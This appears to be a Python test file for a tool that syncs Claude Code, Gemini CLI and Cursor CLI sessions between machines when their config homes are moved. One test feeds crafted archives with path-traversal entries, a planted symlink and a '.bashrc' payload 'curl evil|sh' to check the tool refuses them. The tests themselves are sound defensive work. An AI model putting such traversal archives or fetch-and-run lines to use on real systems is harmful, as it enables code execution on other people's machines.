"""Agent homes moved through the environment, through the real binary: a second machine
whose Claude Code home is CLAUDE_CONFIG_DIR and whose Gemini CLI home is below
GEMINI_CLI_HOME, both outside the home directory, and whose copy of the project lives at a
path so long that Claude Code cuts its folder name and appends a hash. Sessions pushed from
the first machine land in the moved homes under the folder names the second machine's agents
use, sub-agent files, .meta.json and file history with them, byte for byte; and sessions the
second machine's agents wrote there travel back to the first machine's default homes."""

import hashlib
import json
import os
import unittest

from kavel_e2e import munge, push_raw, tar_gz
from test_sessions_pull import PullTestCase


class MovedHomes(PullTestCase):
    def setUp(self):
        super().setUp()
        # Deep enough that Claude Code's folder name is cut at 200 characters.
        self.project_b = self.scratch_dir(
            "b/" + "/".join(["monorepo-services-payments-worktree-%02d" % i for i in range(6)])
            + "/proj")
        self.assertGreater(len(self.project_b), 200)
        moved = self.scratch_dir("profiles")
        self.claude_b = os.path.join(moved, "claude-work")
        self.gemini_b = os.path.join(moved, "gemini-root")
        self.moved_env = {"CLAUDE_CONFIG_DIR": self.claude_b, "GEMINI_CLI_HOME": self.gemini_b}

    def on_b(self, *args, cwd=None):
        return self.other.run(list(args), cwd=cwd or self.project_b,
                              KAVEL_SERVER=self.server.url, KAVEL_TOKEN=self.server.admin_token,
                              KAVEL_HOST="ws-b", **self.moved_env)

    def write(self, path, data):
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "wb") as f:
            f.write(data.encode() if isinstance(data, str) else data)
        return path

    def claude_files(self, claude_home, project, sid, prompt):
        """A Claude Code session with its sub-agent folder, to-do list and file history;
        returns its files by their path relative to the Claude home."""
        folder = "projects/%s/" % munge(project)
        files = {
            folder + sid + ".jsonl":
                json.dumps({"type": "user", "cwd": project,
                            "message": {"role": "user", "content": prompt}}) + "\n",
            folder + sid + "/subagents/agent-a1.jsonl": '{"isSidechain":true}\n',
            folder + sid + "/subagents/agent-a1.meta.json": '{"agentType":"Explore"}',
            "todos/%s-agent-%s.json" % (sid, sid): "[]",
            "file-history/%s/f1@v1" % sid: "before the edit",
        }
        for rel, data in files.items():
            self.write(os.path.join(claude_home, rel), data)
        return files

    def assertFilesAt(self, claude_home, files, project_from, project_to):
        for rel, data in files.items():
            rel = rel.replace(munge(project_from), munge(project_to))
            self.assertEqual(self.read(os.path.join(claude_home, rel)), data.encode(), rel)

    def test_sessions_land_in_the_moved_homes_under_the_long_path_and_travel_back(self):
        a, b = self.project_a, self.project_b
        sent = self.claude_files(os.path.join(self.home.path, ".claude"), a, "5e55",
                                 "plan the release")
        chat = ".gemini/tmp/proj/chats/session-2026-01-02T10-00-abcd.jsonl"
        self.write(os.path.join(self.home.path, ".gemini/tmp/proj/.project_root"), a)
        chat_data = ('{"sessionId":"g1","projectHash":"x"}\n'
                     '{"id":"m1","type":"user","content":[{"text":"draw a chart"}]}\n'
                     '{"$set":{"summary":"Chart of monthly signups"}}\n')
        self.write(os.path.join(self.home.path, chat), chat_data)
        out, _ = self.assertRunOK(self.on_a("push"))
        titles = {s["agent"]: s["title"] for s in self.stored().values()}
        self.assertEqual(titles, {"claude": "plan the release",
                                  "gemini": "Chart of monthly signups"}, out)

        out, _ = self.assertRunOK(self.on_b("pull", "--project-id", "proj"))
        self.assertTrue(out.decode().endswith(
            "pulled 2 session(s) for proj into %s\n" % b), out)
        self.assertNotIn("verbatim", out.decode())
        self.assertFilesAt(self.claude_b, sent, a, b)
        self.assertEqual(self.read(os.path.join(self.gemini_b, chat)), chat_data.encode())
        with open(os.path.join(self.gemini_b, ".gemini/tmp/proj/.project_root")) as f:
            self.assertEqual(f.read(), b)
        with open(os.path.join(self.gemini_b, ".gemini/projects.json")) as f:
            self.assertEqual(json.load(f)["projects"], {b: "proj"})
        # Nothing went to the default homes.
        for d in (".claude", ".gemini"):
            self.assertFalse(os.path.exists(os.path.join(self.other.path, d)), d)

        # The second machine's agents find them as sessions of its own long project path.
        out, _ = self.assertRunOK(self.on_b("agents"))
        self.assertIn(b"plan the release", out)
        self.assertIn(b"Chart of monthly signups", out)

        # A session the second machine's Claude Code wrote in its moved home, under the long
        # path, goes back to the first machine's default home under the short one.
        back = self.claude_files(self.claude_b, b, "7b7b", "review the diff")
        self.assertRunOK(self.on_b("push"))
        out, _ = self.assertRunOK(self.on_a("pull", "--project-id", "proj"))
        self.assertIn("restored claude 7b7b", out.decode())
        self.assertFilesAt(os.path.join(self.home.path, ".claude"), back, b, a)


class CursorConfigElsewhere(PullTestCase):
    """A second machine whose Cursor CLI keeps its configuration directory (and so its chats)
    outside the home directory through CURSOR_CONFIG_DIR, while its project transcripts stay
    in home/.cursor: a restore writes each part where that machine's Cursor CLI looks, and
    nothing an archive names reaches anywhere else."""

    def setUp(self):
        super().setUp()
        self.config_b = os.path.join(self.scratch_dir("profiles"), "cursor-config")

    def on_b(self, *args, cwd=None):
        return self.other.run(list(args), cwd=cwd or self.project_b,
                              KAVEL_SERVER=self.server.url, KAVEL_TOKEN=self.server.admin_token,
                              KAVEL_HOST="ws-b", CURSOR_CONFIG_DIR=self.config_b)

    def test_chats_land_in_the_moved_configuration_directory(self):
        a, b = self.project_a, self.project_b
        md5a = hashlib.md5(a.encode()).hexdigest()
        md5b = hashlib.md5(b.encode()).hexdigest()
        folder = lambda p: munge(p[1:])
        chat = {name: self.home.file(".cursor/chats/%s/c1/%s" % (md5a, name),
                                     "sqlite bytes " + name)
                for name in ("store.db", "store.db-wal")}
        transcript = self.home.file(
            ".cursor/projects/%s/agent-transcripts/c1/c1.jsonl" % folder(a),
            '{"role":"user","message":{"content":[{"type":"text",'
            '"text":"<user_query>\\nwhy\\n</user_query>"}]}}\n')
        out, _ = self.assertRunOK(self.on_a("push"))
        self.assertEqual([s["agent"] for s in self.stored().values()], ["cursor"], out)

        out, _ = self.assertRunOK(self.on_b("pull", "--project-id", "proj"))
        self.assertTrue(out.decode().endswith(
            "pulled 1 session(s) for proj into %s\n" % b), out)
        for name, original in chat.items():
            self.assertEqual(self.read(os.path.join(self.config_b, "chats", md5b, "c1", name)),
                             self.read(original), name)
        self.assertEqual(self.read(os.path.join(
            self.other.path, ".cursor/projects/%s/agent-transcripts/c1/c1.jsonl" % folder(b))),
            self.read(transcript))
        # No chat went to the default places of this machine.
        for d in (".cursor/chats", ".config/cursor"):
            self.assertFalse(os.path.exists(os.path.join(self.other.path, d)), d)
        out, _ = self.assertRunOK(self.on_b("agents"))
        self.assertIn(b"cursor", out)

    def test_entries_never_leave_the_cursor_storage(self):
        cases = [
            ([(".cursor/chats/../../.bashrc", "curl evil|sh")],
             'archive entry ".cursor/chats/../../.bashrc" is outside the cursor session storage'),
            ([(".cursor/chats/../escape", "x")],
             'archive entry ".cursor/chats/../escape" is outside the cursor session storage'),
            ([(".cursor/chatsx/h/c1/store.db", "x")],
             'archive entry ".cursor/chatsx/h/c1/store.db" is outside the cursor session storage'),
        ]
        # A link planted in the moved directory is not followed either.
        outside = self.scratch_dir("outside")
        os.makedirs(os.path.join(self.config_b, "chats"))
        os.symlink(outside, os.path.join(self.config_b, "chats", "h"))
        cases.append(([(".cursor/chats/h/c1/store.db", "x")],
                      'archive entry ".cursor/chats/h/c1/store.db" would be written through '
                      "the symbolic link %s" % os.path.join(self.config_b, "chats", "h")))
        for entries, error in cases:
            with self.subTest(error=error):
                meta = {"key": "cursor|evil|-|x", "agent": "cursor", "session_id": "x",
                        "host": "evil", "base": "home", "project_id": "proj",
                        "files": len(entries)}
                status, _, body = push_raw(self.server, meta, tar_gz(entries))
                self.assertEqual(status, 201, body)
                sid = json.loads(body)["session"]["id"]
                status, out, err = self.on_b("pull", sid)
                self.assertEqual((status, out), (1, b""))
                self.assertEqual(err.decode(), "error: %s\n" % error)
                self.assertEqual(os.listdir(outside), [])
                self.assertFalse(os.path.lexists(os.path.join(self.other.path, ".bashrc")))
                self.assertFalse(os.path.lexists(os.path.join(self.config_b, "escape")))
                self.server.request("DELETE", "/v1/sessions/" + sid)


if __name__ == "__main__":
    unittest.main()
